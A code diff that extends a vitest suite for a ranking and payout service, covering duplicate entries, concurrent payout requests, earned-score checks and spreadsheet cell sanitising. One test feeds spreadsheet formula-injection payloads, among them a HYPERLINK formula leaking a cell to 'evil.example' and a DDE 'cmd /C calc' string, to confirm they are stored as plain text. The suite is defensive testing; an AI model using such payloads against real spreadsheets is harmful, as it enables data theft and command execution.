@@ -1,16 +1,43 @@
 // What the services host lets a user store as their ranking score and ask a
-// payout for: an entry of their own, never above the quiz and debate totals
+// payout for: one entry of their own, never above the quiz and debate totals
 // they have stored, and a payout row only from their own entry of 20,000
-// points or more, carrying that entry's score and the account's e-mail.
+// points or more that those totals still bear out, once per entry and score,
+// carrying that entry's score and the account's e-mail, every cell plain
+// text for the spreadsheet.
 import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
 import type { TestHost } from '../../../test/host';
 import { startHostWithFakeOutsideServices } from '../../../test/app-session';
 import { seedDocs } from '../../../test/seed-docs';
 import { ApiManager, TesselsheetganadoresCall } from '../../backend/api-requests';
 import { outcome, profileRef, rulesClient, signIn } from '../../backend/schema/rules/test-support';
-import { createMemoryFirestore, doc, getDoc, setDoc, updateDoc, type DocumentData, type Firestore } from '../../platform/db';
+import {
+  createMemoryFirestore,
+  deleteDoc,
+  doc,
+  getDoc,
+  setDoc,
+  updateDoc,
+  type DocumentData,
+  type Firestore,
+} from '../../platform/db';
+import { MAX_CELL_CHARS } from '../../../server/relay/payout-requests';
 import { setRelayBaseUrl } from '../../platform/relay';
 import { setTokenProvider } from '../../platform/session';
+
+/** Reference values of the fixtures (a reference is written by its path, whatever its database). */
+const values = createMemoryFirestore();
+const entry = (uid: string, score: number): DocumentData => ({
+  USUARIOID: profileRef(values, uid),
+  NOMBRE: uid,
+  IMAGEN: '',
+  PUNTUACIONNUEVA: score,
+  NUMEROID2: uid,
+  CORREOGANADOR: `${uid}@kovra.test`,
+});
+const quiz = (uid: string, points: number) => ({ USUARIOID: { $ref: `KOVRACOLLECTION/${uid}` }, PUNTUACIONSUMA: points });
+const debate = (uid: string, points: number) => ({ USUARIO: { $ref: `KOVRACOLLECTION/${uid}` }, SUMAPUNTOS: points });
+/** A ranking entry as stored (seeded past the rules). */
+const storedEntry = (uid: string, score: number) => ({ USUARIOID: { $ref: `KOVRACOLLECTION/${uid}` }, PUNTUACIONNUEVA: score });
 
 let outside: Awaited<ReturnType<typeof startHostWithFakeOutsideServices>>;
 let host: TestHost;
@@ -28,8 +55,6 @@ beforeAll(async () => {
   setRelayBaseUrl(host.url);
   // Ana has earned 1,200 + 800 in quizzes and 950 in a debate: 2,950.
   // Beto has earned 25,000; Carla 19,999; Dora exactly 20,000.
-  const quiz = (uid: string, points: number) => ({ USUARIOID: { $ref: `KOVRACOLLECTION/${uid}` }, PUNTUACIONSUMA: points });
-  const debate = (uid: string, points: number) => ({ USUARIO: { $ref: `KOVRACOLLECTION/${uid}` }, SUMAPUNTOS: points });
   seedDocs(host, {
     'PUNTUACIONFINALQUIZ/q1': quiz('ana', 1200),
     'PUNTUACIONFINALQUIZ/q2': quiz('ana', 800),
@@ -39,6 +64,13 @@ beforeAll(async () => {
     'PUNTUACIONCHAT/d1beto': debate('beto', 5000),
     'PUNTUACIONFINALQUIZ/q5': quiz('carla', 19999),
     'PUNTUACIONCHAT/d1dora': debate('dora', 20000),
+    // Winners whose payout rows test the sheet's cells, and one who deletes a total after uploading.
+    'PUNTUACIONFINALQUIZ/q7': quiz('=fran', 30000),
+    'PUNTUACIONFINALQUIZ/q8': quiz('gus', 30000),
+    'PUNTUACIONCHAT/d1eli': debate('eli', 20000),
+    'TABLATOP/fran': storedEntry('=fran', 30000),
+    'TABLATOP/gus': storedEntry('gus', 30000),
+    'TABLATOP/eli': storedEntry('eli', 20000),
   });
 });
 afterAll(async () => {
@@ -48,16 +80,6 @@ afterAll(async () => {
   await outside.close();
 });
 
-/** Reference values of the fixtures (a reference is written by its path, whatever its database). */
-const values = createMemoryFirestore();
-const entry = (uid: string, score: number): DocumentData => ({
-  USUARIOID: profileRef(values, uid),
-  NOMBRE: uid,
-  IMAGEN: '',
-  PUNTUACIONNUEVA: score,
-  NUMEROID2: uid,
-  CORREOGANADOR: `${uid}@kovra.test`,
-});
 const create = (id: string, data: DocumentData) => () => setDoc(doc(db, `TABLATOP/${id}`), data);
 const raise = (id: string, score: number) => () => updateDoc(doc(db, `TABLATOP/${id}`), { PUNTUACIONNUEVA: score });
 
@@ -72,6 +94,7 @@ describe('a ranking score', () => {
     ['an entry of exactly the winning score, earned', 'dora', create('dora', entry('dora', 20000)), 'ok'],
     ['an entry just under it, earned', 'carla', create('carla', entry('carla', 19999)), 'ok'],
     ['an entry above it, earned', 'beto', create('beto', entry('beto', 25000)), 'ok'],
+    ["a second entry of one's own", 'beto', create('beto2', entry('beto', 20000)), 'permission-denied'],
   ])('%s (as %s): %s', async (_name, uid, write, expected) => {
     expect(await outcome(uid, write)).toBe(expected);
   });
@@ -83,6 +106,24 @@ describe('a ranking score', () => {
     signIn('ana');
     expect((await getDoc(doc(db, 'TABLATOP/ana'))).get('PUNTUACIONNUEVA')).toBe(3050);
   });
+});
+
+it('stores one entry of twenty created at once by one user', async () => {
+  seedDocs(host, { 'PUNTUACIONFINALQUIZ/q9': quiz('hugo', 20000) });
+  const creates = Array.from({ length: 20 }, (_, i) => create(`hugo${i}`, entry('hugo', 20000)));
+  signIn('hugo');
+  const outcomes = await Promise.all(
+    creates.map((c) =>
+      c().then(
+        () => 'ok',
+        (e: { code?: string }) => e.code,
+      ),
+    ),
+  );
+  expect(outcomes.filter((o) => o === 'ok')).toHaveLength(1);
+  expect(outcomes.filter((o) => o === 'permission-denied')).toHaveLength(19);
+  const stored = await Promise.all(creates.map((_, i) => getDoc(doc(db, `TABLATOP/hugo${i}`))));
+  expect(stored.filter((d) => d.exists())).toHaveLength(1);
 });
 
 describe('a payout request', () => {
@@ -106,14 +147,73 @@ describe('a payout request', () => {
 
   it.each([
     ['an entry of exactly 20,000 points', 'dora', 200],
+    ['the same entry and score asked again', 'dora', 409],
     ['an entry of 19,999 points', 'carla', 403],
     ['an entry under 20,000 points that asks with a forged score', 'ana', 403],
     ['a user without an entry', 'eva', 403],
   ])('from %s: status %i', async (_name, uid, status) => {
     const before = sheet().received.length;
     signIn(uid);
-    const res = await TesselsheetganadoresCall.call('x', 'y', 'z', 25000, 'w');
+    const res = await TesselsheetganadoresCall.call('x', 'y', '3001234567', 25000, 'w');
     expect(res.statusCode).toBe(status);
     expect(sheet().received.length).toBe(before + (status === 200 ? 1 : 0));
+  });
+
+  const row = () => JSON.parse(sheet().received.at(-1)!.body.toString('utf8'));
+  const ask = (uid: string, nombre: string, numero: string, nombreNequi: string) => {
+    signIn(uid);
+    return TesselsheetganadoresCall.call('x', nombre, numero, 1, nombreNequi);
+  };
+
+  it('sends one row of the same request made twenty times at once, and answers the others that it was asked', async () => {
+    seedDocs(host, { 'PUNTUACIONFINALQUIZ/q10': quiz('ivan', 20000), 'TABLATOP/ivan': storedEntry('ivan', 20000) });
+    const before = sheet().received.length;
+    signIn('ivan');
+    const answers = await Promise.all(
+      Array.from({ length: 20 }, () => TesselsheetganadoresCall.call('x', 'Ivan', '3001234567', 20000, 'Ivan N')),
+    );
+    expect(answers.map((a) => a.statusCode).sort()).toEqual([200, ...Array(19).fill(409)]);
+    expect(answers.find((a) => a.statusCode === 409)?.jsonBody).toEqual({
+      error: { code: 'payout-already-requested', message: 'Ya solicitaste el pago de esta puntuación.' },
+    });
+    expect(sheet().received.length).toBe(before + 1);
+  });
+
+  it.each<[string, string, () => Promise<unknown>, number, string]>([
+    [
+      'a winner who deleted a debate total after the upload',
+      'eli',
+      () => deleteDoc(doc(db, 'PUNTUACIONCHAT/d1eli')),
+      403,
+      'not-earned',
+    ],
+    ['a Nequi number that is no phone number', 'gus', async () => {}, 400, 'invalid-nequi-number'],
+  ])('refuses %s, sending no row', async (_case, uid, before, status, code) => {
+    signIn(uid);
+    await before();
+    const rows = sheet().received.length;
+    const res = await ask(uid, 'Nombre', code === 'invalid-nequi-number' ? '=1+1' : '3001234567', 'N');
+    expect(res.statusCode).toBe(status);
+    expect((res.jsonBody as { error: { code: string } }).error.code).toBe(code);
+    expect(sheet().received.length).toBe(rows);
+  });
+
+  it('makes every cell of a row plain text for the spreadsheet and caps its length', async () => {
+    const res = await ask(
+      '=fran',
+      '=HYPERLINK("http://evil.example/?x="&A1,"Cobrar")',
+      '+57 300 123 4567',
+      "@SUM(1+1)*cmd|' /C calc'!A0",
+    );
+    expect(res.statusCode).toBe(200);
+    expect(row()).toEqual({
+      a: "'=fran@kovra.test",
+      b: `'=HYPERLINK("http://evil.example/?x="&A1,"Cobrar")`,
+      c: "'+57 300 123 4567",
+      d: '30000',
+      e: "'@SUM(1+1)*cmd|' /C calc'!A0",
+    });
+    expect((await ask('gus', 'G'.repeat(900_000), '3001234567', 'Gus')).statusCode).toBe(200);
+    expect(row().b).toBe('G'.repeat(MAX_CELL_CHARS));
   });
 });
